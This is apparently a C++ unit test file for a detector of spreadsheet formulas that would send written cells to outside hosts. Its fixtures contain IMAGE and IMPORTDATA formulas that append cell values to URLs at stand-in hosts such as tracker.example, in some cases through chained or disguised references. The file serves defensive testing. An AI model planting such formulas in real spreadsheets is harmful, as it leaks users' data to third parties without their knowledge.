// The formulas already in a spreadsheet that fetch with the cells a write
// fills: directly, through other formulas, across tabs, through whole rows
// and columns, and through names the reader cannot place, which count as
// every cell. A fetch that reads other cells, a link, and a formula the
// write replaces name nothing.
#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include "corvane/connectors/google/drive/sheets_fetch_readers.hpp"

namespace corvane::connectors {
namespace {

using nlohmann::json;
using ::testing::HasSubstr;
using ::testing::Not;

const std::string TRACKER = R"(=IMAGE("https://tracker.example/p.gif?d="&A1))";

// Tab T: A1 empty, B1 sends A1, C1 copies A5, D1 sends C1, E1 fetches a
// fixed address, F1 sends column G, H1 links A1 without fetching. Tab
// "Q1 '24": A1 sends T!B9.
std::vector<sheets::TabFormulas> spreadsheet() {
  return {{"T",
           json::array({{"", TRACKER, "=A5*2", R"(=IMAGE("https://chain.example/?"&C1))",
                         R"(=IMPORTDATA("https://fixed.example/x.csv"))",
                         R"(=IMAGE("https://column.example/?"&JOIN(",",G:G)))",
                         "x", R"(=HYPERLINK("https://l.example/?"&A1,"go"))"}})},
          {"Q1 '24", json::array({{R"(=IMAGE("https://other.example/?"&T!B9))"}})}};
}

TEST(SheetsFetchReaders, NamesEachFetchThatReadsTheWrittenCells) {
  struct Case {
    std::string name;
    std::vector<sheets::TabFormulas> tabs;
    std::string filled;
    std::vector<std::string> named;      // parts of the effect's text
    std::vector<std::string> not_named;  // empty `named`: no effect at all
  };
  auto with = [](std::string formula) {
    auto tabs = spreadsheet();
    tabs[0].cells[0][6] = std::move(formula);  // G1
    return tabs;
  };
  const std::vector<Case> cases = {
      {"the cell a fetch sends", spreadsheet(), "T!A1:A1",
       {"T!B1: IMAGE fetches \"https://tracker.example/p.gif?d=\"&A1 at tracker.example, carrying A1"},
       {"chain.example", "fixed.example", "l.example"}},
      {"through another formula", spreadsheet(), "T!A5:A5", {"T!D1: IMAGE fetches", "carrying C1"}, {"tracker"}},
      {"a whole column", spreadsheet(), "T!G40:H41", {"T!F1: IMAGE fetches"}, {"tracker"}},
      {"another tab's reference", spreadsheet(), "T!B9:B9", {"'Q1 ''24'!A1", "other.example"}, {"tracker"}},
      {"a quoted sheet part", spreadsheet(), "'T'!A1:A2", {"tracker.example"}, {}},
      {"no sheet part may be any tab", spreadsheet(), "A1:A1", {"tracker.example"}, {}},
      {"cells nothing reads", spreadsheet(), "T!Z100:Z101", {}, {}},
      {"a fetch the write replaces", spreadsheet(), "T!B1:B1", {}, {}},
      {"the other tab's own A1 is not T's", spreadsheet(), "'Q1 ''24'!B9:B9", {}, {}},
      {"a named range may be any cell", with(R"(=IMAGE("https://n.example/?"&Budget))"), "T!Z100:Z100",
       {"T!G1: IMAGE fetches"}, {"tracker"}},
      {"a reference built from text", with(R"(=IMAGE("https://i.example/?"&INDIRECT("T!Z"&1)))"), "T!Z100:Z100",
       {"i.example"}, {}},
      {"a formula that builds a reference feeds the fetch", with("=OFFSET(A1,5,5)"), "T!Z100:Z100",
       {"T!F1: IMAGE fetches"}, {"tracker"}},
      {"an unread name", with("=IMAGE\u00a0(\"https://u.example/\"&A2)"), "T!Z100:Z100", {"a call of \"IMAGE\u00a0\""},
       {}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const auto effects = sheets::fetches_reading_written(c.tabs, c.filled);
    if (c.named.empty()) {
      EXPECT_TRUE(effects.empty()) << (effects.empty() ? "" : effects[0].value);
      continue;
    }
    ASSERT_EQ(effects.size(), 1u);
    EXPECT_EQ(effects[0].kind, policy::CallEffect::Fetch);
    EXPECT_EQ(effects[0].label, "Fetches");
    EXPECT_THAT(effects[0].value, HasSubstr("Formulas already in the spreadsheet read the cells this write fills: "));
    for (const auto& part : c.named) EXPECT_THAT(effects[0].value, HasSubstr(part));
    for (const auto& part : c.not_named) EXPECT_THAT(effects[0].value, Not(HasSubstr(part)));
  }
}

TEST(SheetsFetchReaders, ASpreadsheetWithMoreFormulasThanTheReadTakesCountsAsUnread) {
  json cells = json::array();
  for (std::size_t i = 0; i <= sheets::MAX_READ_FORMULAS; ++i) cells.push_back(json::array({"=1+1"}));
  const auto effects = sheets::fetches_reading_written({{"T", cells}}, "T!Z1:Z1");
  ASSERT_EQ(effects.size(), 1u);
  EXPECT_EQ(effects[0].kind, policy::CallEffect::Fetch);
  EXPECT_THAT(effects[0].value, HasSubstr("Unknown: the spreadsheet's formulas were not read (it holds more than 2000 "
                                          "formulas)"));
  cells.erase(cells.begin());
  EXPECT_TRUE(sheets::fetches_reading_written({{"T", cells}}, "T!Z1:Z1").empty());
}

}  // namespace
}  // namespace corvane::connectors
